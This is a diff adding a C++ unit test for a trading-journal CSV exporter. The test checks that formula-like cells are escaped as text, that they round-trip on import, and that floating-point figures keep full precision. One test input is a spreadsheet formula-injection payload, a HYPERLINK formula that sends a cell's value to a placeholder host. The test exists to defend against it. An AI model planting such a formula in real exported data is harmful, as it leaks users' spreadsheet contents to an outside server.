@@ -46,6 +46,30 @@ TEST(JournalCsv, ExportThenImportGivesTheSameBytes) {
     EXPECT_EQ(journalCsv(back.accepted, ','), first);
 }
 
+TEST(JournalCsv, FormulasStayTextAndEveryStoredNumberComesBackExactly) {
+    std::vector<JournalEntry> entries = twoEntries();
+    entries[0].note = "=HYPERLINK(\"http://x/?c=\"&L2)";
+    entries[0].instrument = "@SUM(A1)";
+    entries[1].note = "-5 по плану; '=уже с апострофом";
+    entries[1].verdict = "'=X";
+    // Figures a calculation leaves with more digits than the window shows.
+    entries[0].riskPercent = 0.1 + 0.2;
+    entries[1].valuePerPrice = 1.0 / 3.0;
+    const std::string file = journalCsv(entries, ',');
+    for (const char* cell : {";\"'=HYPERLINK(\"\"http://x/?c=\"\"&L2)\";", ";'@SUM(A1);",
+                             ";\"'-5 по плану", ";''=X;", ";\"0,30000000000000004\";"})
+        EXPECT_NE(file.find(cell), std::string::npos) << cell << " in\n" << file;
+
+    const JournalImport back = readJournalCsv(file, ',');
+    ASSERT_EQ(back.accepted.size(), 2u) << refusalReport(back.refused);
+    EXPECT_EQ(back.accepted[0].note, entries[0].note);
+    EXPECT_EQ(back.accepted[0].instrument, "@SUM(A1)");
+    EXPECT_EQ(back.accepted[1].note, entries[1].note);
+    EXPECT_EQ(back.accepted[1].verdict, "'=X");
+    EXPECT_EQ(double(back.accepted[0].riskPercent), 0.1 + 0.2);
+    EXPECT_EQ(double(back.accepted[1].valuePerPrice), 1.0 / 3.0);
+}
+
 TEST(JournalCsv, CommasPointsAndWindows1251AreReadToo) {
     // A file as a spreadsheet without a Russian locale saves it: commas, points, Windows-1251.
     std::vector<JournalEntry> entries = twoEntries();
